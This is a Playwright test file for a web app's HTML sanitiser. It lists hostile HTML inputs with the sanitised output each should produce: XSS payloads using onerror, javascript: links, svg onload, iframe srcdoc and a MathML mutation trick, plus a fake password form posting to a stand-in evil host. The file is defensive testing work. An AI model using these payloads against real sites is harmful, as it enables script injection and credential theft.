/**
 * The one sanitiser of server HTML, in Chromium (happy-dom trips DOMPurify up): what each hostile
 * or ordinary piece of HTML becomes, that none of it runs, restyles the app, shadows its globals or
 * fetches anything from elsewhere, and that a tapped link opens outside the app.
 */
import type { Page } from '@playwright/test'
import { test, expect } from './harness-server'

/**
 * The origin that hostile cases point at. It differs from the harness's own, so a load that slips
 * through the sanitiser is caught by the route in openHarness and ends up in its list.
 */
const EVIL = 'https://evil.example'

/** Opens the harness; every request that leaves its origin is recorded and goes nowhere. */
async function openHarness(page: Page, harness: string): Promise<string[]> {
  // The caller gets this same array back, and it keeps filling after the return. Its content
  // therefore counts only once the rendering under test has been done.
  const foreign: string[] = []
  const origin = new URL(harness).origin
  // The route sits on the context rather than the page, so it also covers a page that a tapped
  // link opens. It has to be in place before goto, or requests made while the harness loads would
  // go unrecorded.
  await page.context().route(
    (url) => url.origin !== origin,
    (route) => {
      // An empty 200 answer, unlike an abort, lets a navigation finish. The link test below
      // depends on that when it waits for the new page to reach its address.
      foreign.push(route.request().url())
      return route.fulfill({ status: 200, contentType: 'text/plain', body: '' })
    },
  )
  await page.goto('/sanitize.html')
  // The tests call functions that the harness puts on window, so nothing may be rendered before
  // the harness marks itself ready.
  await expect(page.locator('body[data-ready="true"]')).toHaveCount(1)
  return foreign
}

const render = (page: Page, html: string) =>
  page.evaluate((h) => (window as unknown as { render(h: string): string }).render(h), html)

test('each kind of server HTML becomes what may go into the page', async ({ page, harness }) => {
  const foreign = await openHarness(page, harness)
  const origin = new URL(harness).origin
  const files = `${origin}/files/`
  const cases: [string, string, string][] = [
    // kept: text, formatting, lists, tables, formulas, pictures of the static root, links
    [
      'formatting, lists and tables',
      '<p><b>粗</b><i>斜</i><br>行</p><ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>',
      '<p><b>粗</b><i>斜</i><br>行</p><ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>',
    ],
    ['MathML', '<math><mi>x</mi><mo>=</mo><mn>1</mn></math>', '<math><mi>x</mi><mo>=</mo><mn>1</mn></math>'],
    [
      'a picture of the static root',
      `<img src="${files}images/a.png" alt="图">`,
      `<img src="${files}images/a.png" alt="图">`,
    ],
    [
      'a picture without a text, read past as decoration',
      `<img src="${files}images/a.png">`,
      `<img src="${files}images/a.png" alt="">`,
    ],
    [
      'a picture by its path on the static root',
      '<img src="/files/images/a.png">',
      '<img src="/files/images/a.png" alt="">',
    ],
    [
      'a link to another site, with its target',
      '<a href="https://example.com/page" target="_top">外站</a>',
      '<a href="https://example.com/page">外站</a>',
    ],
    ['a relative link, made absolute', '<a href="/student/help">帮助</a>', `<a href="${origin}/student/help">帮助</a>`],
    [
      'mail and phone links',
      '<a href="mailto:a@b.cn">信</a><a href="tel:4008006161">电话</a>',
      '<a href="mailto:a@b.cn">信</a><a href="tel:4008006161">电话</a>',
    ],
    // the question highlight: its colour survives as a class
    [
      'the highlight of a question',
      '<span style="color:#ff6868">重点</span>',
      '<span class="text-highlight">重点</span>',
    ],
    [
      'a highlight written another way, beside a class',
      '<span class="dno" style="color: #FF6868;">$q$</span>',
      '<span class="dno text-highlight">$q$</span>',
    ],
    // dropped: styles, forms and fields, id and name
    ['a style sheet', '<style>body{display:none}</style>正文', '正文'],
    ['an inline style', '<p style="position:fixed;inset:0;background:red">盖住</p>', '<p>盖住</p>'],
    [
      'a fake password prompt',
      `<form action="${EVIL}/steal"><input type="password" name="pw"><button formaction="${EVIL}">登录</button></form>`,
      '登录',
    ],
    ['text fields and choices', '<textarea>写这里</textarea><select><option>甲</option></select>', '写这里甲'],
    [
      'id and name that would shadow globals',
      '<img name="getElementById"><a id="config">x</a>',
      '<img alt=""><a>x</a>',
    ],
    // dropped: anything fetched from elsewhere
    ['a picture from another site', `<img src="${EVIL}/track.png">`, '<img alt="">'],
    [
      'a path that climbs out of the static root',
      '<img src="/files/../student/api/student/getMyMessage">',
      '<img alt="">',
    ],
    [
      'a picture set from another site',
      `<img src="${files}a.png" srcset="${EVIL}/a.png 2x">`,
      `<img src="${files}a.png" alt="">`,
    ],
    [
      'a video poster and source from another site',
      `<video poster="${EVIL}/p.png"><source src="${EVIL}/v.mp4"></video>`,
      '<video><source></video>',
    ],
    [
      'an SVG picture from another site',
      `<svg><image href="${EVIL}/i.png"></image></svg>`,
      '<svg><image></image></svg>',
    ],
    ['a link inside a formula', `<math href="${EVIL}"><mi>x</mi></math>`, '<math><mi>x</mi></math>'],
    [
      'a style sheet, a base and a refresh',
      `<link rel="stylesheet" href="${EVIL}/x.css"><base href="${EVIL}/"><meta http-equiv="refresh" content="0;url=${EVIL}">留下`,
      '留下',
    ],
    [
      'plug-ins and frames',
      `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x"><iframe src="${EVIL}"></iframe>`,
      '',
    ],
    // script in every disguise
    ['a picture whose error runs script', '<img src="x" onerror="window.__pwned = 1">', '<img alt="">'],
    ['a script link', '<a href="javascript:window.__pwned=2">链接</a>', '<a>链接</a>'],
    ['a script link with a tab in the scheme', '<a href="java&#x09;script:window.__pwned=3">链接</a>', '<a>链接</a>'],
    ['a data link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">链接</a>', '<a>链接</a>'],
    [
      'an SVG that runs script on load',
      '<svg onload="window.__pwned=4"><circle r="1"></circle></svg>',
      '<svg><circle r="1"></circle></svg>',
    ],
    ['a frame with its own script', '<iframe srcdoc="<script>window.__pwned=5</script>"></iframe>', ''],
    ['a toggle handler', '<details open ontoggle="window.__pwned=6">x</details>', '<details open="">x</details>'],
    ['a script tag split in two', '<scr<script>ipt>window.__pwned=7</script>', 'ipt&gt;window.__pwned=7'],
    [
      'a script behind MathML and a style (mutation)',
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=8">',
      '<math><mtext><table></table></mtext></math>',
    ],
  ]
  for (const [label, input, output] of cases) expect.soft(await render(page, input), label).toBe(output)

  // Nothing ran, nothing was fetched from elsewhere, nothing restyled the page or shadowed a global.
  await page.waitForTimeout(100)
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
  expect(foreign).toEqual([])
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).toBe('block')
  expect(await page.evaluate(() => typeof document.getElementById)).toBe('function')
})

test('a tapped link of a notice opens outside the app, which stays where it was', async ({ page, harness }) => {
  await openHarness(page, harness)
  await page.evaluate(() =>
    (window as unknown as { mount(h: string): void }).mount(
      '<p>详见<a href="https://example.com/notice">通知原文</a></p>',
    ),
  )
  const opened = page.context().waitForEvent('page')
  await page.getByText('通知原文').click()
  await (await opened).waitForURL('https://example.com/notice')
  expect(page.url()).toBe(new URL('/sanitize.html', harness).href)
})
